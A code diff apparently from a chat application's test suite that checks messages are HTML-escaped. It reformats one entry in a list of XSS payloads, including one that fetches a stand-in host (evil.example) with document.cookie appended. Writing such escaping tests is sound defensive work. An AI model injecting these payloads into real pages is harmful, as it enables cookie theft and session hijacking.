@@ -138,7 +138,10 @@ describe('message content between the two sides', () => {
     const payloads = [
       ['<img src=x onerror=alert(document.cookie)>', '&lt;img src=x onerror=alert(document.cookie)&gt;'],
       ['<a href="javascript:alert(1)">点我</a>', '&lt;a href=&quot;javascript:alert(1)&quot;&gt;点我&lt;/a&gt;'],
-      ['<script>fetch("//evil.example?c="+document.cookie)</script>', '&lt;script&gt;fetch(&quot;//evil.example?c=&quot;+document.cookie)&lt;/script&gt;'],
+      [
+        '<script>fetch("//evil.example?c="+document.cookie)</script>',
+        '&lt;script&gt;fetch(&quot;//evil.example?c=&quot;+document.cookie)&lt;/script&gt;',
+      ],
     ];
     for (const [i, [message, stored]] of payloads.entries()) {
       c.socket.send('sendMessage', { message, message_type: 0, session_id: sessionId, modulename: 'index', message_id: i + 1 });
